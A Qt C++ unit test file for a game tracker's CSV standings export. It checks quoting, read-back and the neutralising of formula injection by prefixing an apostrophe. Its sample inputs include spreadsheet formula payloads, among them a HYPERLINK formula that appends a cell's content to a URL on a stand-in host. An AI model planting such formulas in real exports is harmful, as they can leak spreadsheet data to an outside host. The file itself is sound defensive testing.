// SPDX-License-Identifier: GPL-3.0-or-later
// The standings as comma-separated values: read back by a strict reader, every
// field is what the standings hold, whatever the names contain.

#include "csvrows.h"
#include "gamefixture.h"
#include "model/csvtext.h"
#include "model/standingscsv.h"

#include <QtTest>

#include <algorithm>

namespace {

QStringList fieldsOf(const StandingsRow &row)
{
    auto text = [](const std::string &s) { return QString::fromStdString(s); };
    return {QString::number(row.Rank),
            text(row.Name),
            text(row.Race),
            QString::number(row.Influence),
            QString::number(row.Resources),
            QString::number(row.CreditsReceived),
            QString::number(row.Planets),
            QString::number(row.SpaceDocks),
            text(row.TradesWith),
            text(row.NotWithName)};
}

} // namespace

class TestStandingsCsv : public QObject
{
    Q_OBJECT

private slots:
    void field_data();
    void field();
    void cell_data();
    void cell();
    void formulaNames_areWrittenAsText();
    void readsBack_data();
    void readsBack();
};

void TestStandingsCsv::field_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << "Chen"
                           << "Chen";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("blanks at the ends quoted") << " Bo "
                                               << "\" Bo \"";
    QTest::newRow("comma") << "a,b"
                           << "\"a,b\"";
    QTest::newRow("quotes doubled") << "Ann \"B\""
                                    << "\"Ann \"\"B\"\"\"";
    QTest::newRow("line feed") << "a\nb"
                               << "\"a\nb\"";
    QTest::newRow("carriage return") << "a\rb"
                                     << "\"a\rb\"";
    QTest::newRow("letters beyond ASCII") << "Åsa 🚀"
                                          << "Åsa 🚀";
}

void TestStandingsCsv::field()
{
    QFETCH(QString, text);
    QFETCH(QString, field);
    QCOMPARE(QString::fromStdString(csvField(text.toStdString())), field);
}

void TestStandingsCsv::cell_data()
{
    // A cell is text unless `number` is set; `bytes` is its row as written.
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("number");
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("equals sign") << "=1+1" << false << QByteArray("'=1+1\r\n");
    QTest::newRow("plus sign") << "+1" << false << QByteArray("'+1\r\n");
    QTest::newRow("minus sign") << "-2+3" << false << QByteArray("'-2+3\r\n");
    QTest::newRow("at sign") << "@SUM(A1)" << false << QByteArray("'@SUM(A1)\r\n");
    QTest::newRow("tab") << "\t=1" << false << QByteArray("'\t=1\r\n");
    QTest::newRow("carriage return, quoted after the apostrophe")
        << "\r=1" << false << QByteArray("\"'\r=1\"\r\n");
    QTest::newRow("a link with quotes and a comma")
        << "=HYPERLINK(\"http://x.test/?\"&A2, \"x\")" << false
        << QByteArray("\"'=HYPERLINK(\"\"http://x.test/?\"\"&A2, \"\"x\"\")\"\r\n");
    QTest::newRow("a name with quotes and a line break")
        << "Ann \"B\"\nof two lines" << false << QByteArray("\"Ann \"\"B\"\"\nof two lines\"\r\n");
    QTest::newRow("an equals sign later on") << "Bo=1" << false << QByteArray("Bo=1\r\n");
    QTest::newRow("a blank before the equals sign") << " =1" << false << QByteArray("\" =1\"\r\n");
    QTest::newRow("empty text") << "" << false << QByteArray("\r\n");
    QTest::newRow("negative number") << "-3" << true << QByteArray("-3\r\n");
    QTest::newRow("positive number") << "12" << true << QByteArray("12\r\n");
}

void TestStandingsCsv::cell()
{
    QFETCH(QString, text);
    QFETCH(bool, number);
    QFETCH(QByteArray, bytes);
    const std::string row = number ? csvRow({text.toInt()}) : csvRow({text.toStdString()});
    QCOMPARE(QByteArray::fromStdString(row), bytes);
}

// A player named as a formula is text in every field that holds the name, and
// the figures beside it stay numbers.
void TestStandingsCsv::formulaNames_areWrittenAsText()
{
    GameModel game;
    game.PlayerCount = 3;
    nameAs(game, 1, "=1+1");
    nameAs(game, 2, "@Bart");
    nameAs(game, 3, "Chen");
    game.Trade.makeAgreement(3, 1);
    game.NoTradeFirst = 2;
    game.NoTradeSecond = 3;
    const Standings standings = computeStandings(game, computeStatistics(game));

    QString fault;
    const QList<QStringList> rows
        = csvRows(QString::fromStdString(standingsCsv(standings)), &fault);
    QVERIFY2(fault.isEmpty(), qPrintable(fault));
    QCOMPARE(rows.size(), qsizetype {4});
    for (std::size_t r = 0; r < standings.Rows.size(); ++r) {
        const StandingsRow &row = standings.Rows[r];
        const QStringList &fields = rows[qsizetype(r) + 1];
        const auto guarded = [](const std::string &text) {
            const QString shown = QString::fromStdString(text);
            return shown.startsWith(QLatin1Char('=')) || shown.startsWith(QLatin1Char('@'))
                ? QLatin1Char('\'') + shown
                : shown;
        };
        QCOMPARE(fields[1], guarded(row.Name));
        QCOMPARE(fields[3], QString::number(row.Influence));
        QCOMPARE(fields[8], guarded(row.TradesWith));
        QCOMPARE(fields[9], guarded(row.NotWithName));
    }
    // Chen trades with "=1+1" and is barred from "@Bart": both fields guarded.
    const auto chen = std::find_if(standings.Rows.begin(), standings.Rows.end(),
                                   [](const StandingsRow &row) { return row.Slot == 3; });
    QCOMPARE(rows[qsizetype(chen - standings.Rows.begin()) + 1].mid(8),
             (QStringList {"'=1+1", "'@Bart"}));
}

void TestStandingsCsv::readsBack_data()
{
    QTest::addColumn<int>("players");
    QTest::addColumn<QStringList>("names"); // of slots 1..; "-" leaves the player unnamed

    QTest::newRow("two players, plain names") << 2 << QStringList {"Alexandra", "Bart"};
    QTest::newRow("six players, names that need quotes")
        << 6 << QStringList {"Smith, Jr.", "Ann \"the Bold\"", "two\r\nlines", "\"", ",", "Åsa 🚀"};
    QTest::newRow("ten players, none named")
        << 10 << QStringList {"-", "-", "-", "-", "-", "-", "-", "-", "-", "-"};
}

void TestStandingsCsv::readsBack()
{
    QFETCH(int, players);
    QFETCH(QStringList, names);

    GameModel game;
    game.PlayerCount = players;
    for (qsizetype k = 0; k < names.size(); ++k) {
        if (names[k] != QLatin1String("-"))
            nameAs(game, int(k) + 1, names[k].toStdString());
    }
    setupOf(game, 1).Race = "Hacan";
    for (int slot = 1; slot <= players; ++slot)
        give(game, slot, slot % 3, slot);
    game.Trade.makeAgreement(1, 2);
    game.Trade.makeAgreement(players, 1);
    game.NoTradeFirst = 2;
    game.NoTradeSecond = players;
    const Standings standings = computeStandings(game, computeStatistics(game));

    const std::string csv = standingsCsv(standings);
    QString fault;
    const QList<QStringList> rows = csvRows(QString::fromUtf8(csv), &fault);
    QVERIFY2(fault.isEmpty(), qPrintable(fault));
    QCOMPARE(rows.size(), qsizetype {players + 1});
    QCOMPARE(rows.front(),
             (QStringList {"Rank", "Name", "Race", "Influence", "Resources", "Credits received",
                           "Planets", "Space docks", "Trades with", "Not allowed to trade with"}));
    for (int r = 0; r < players; ++r)
        QCOMPARE(rows[r + 1], fieldsOf(standings.Rows[static_cast<std::size_t>(r)]));
    // The names come through whole: the first row is the player of most influence.
    QCOMPARE(rows[1][1], QString::fromStdString(tableName(game, players)));
}

QTEST_APPLESS_MAIN(TestStandingsCsv)
#include "tst_standingscsv.moc"
